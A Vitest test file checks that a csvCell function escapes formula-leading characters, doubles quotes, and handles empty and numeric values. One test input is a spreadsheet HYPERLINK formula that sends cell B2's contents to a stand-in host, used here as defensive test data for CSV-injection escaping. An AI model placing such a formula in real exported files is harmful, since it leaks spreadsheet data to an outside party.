/*
 * Runs csvCell over a table of inputs and exact outputs, covering formula signs, quote doubling,
 * and absent or numeric values.
 */
import { describe, expect, it } from 'vitest';
import { csvCell } from './csv';

describe('a CSV cell', () => {
  // The first character decides: ' =1' gets no apostrophe, while the number -1.5 does.
  it.each([
    ['=2*21', `"'=2*21"`],
    ['=HYPERLINK("http://x.example/?x="&B2,"Open")', `"'=HYPERLINK(""http://x.example/?x=""&B2,""Open"")"`],
    ['+63 912 345 6789', `"'+63 912 345 6789"`],
    ['-5', `"'-5"`],
    ['@SUM(A1:A9)', `"'@SUM(A1:A9)"`],
    ['\t=1', `"'\t=1"`],
    ['\r=1', `"'\r=1"`],
    ['Say "hi", then go', '"Say ""hi"", then go"'],
    ['Dela Cruz = top', '"Dela Cruz = top"'],
    [' =1', '" =1"'],
    ['', '""'],
    [null, '""'],
    [undefined, '""'],
    [90, '"90"'],
    [-1.5, `"'-1.5"`],
  ])('%j is written %s', (value, expected) => {
    expect(csvCell(value)).toBe(expected);
  });
});
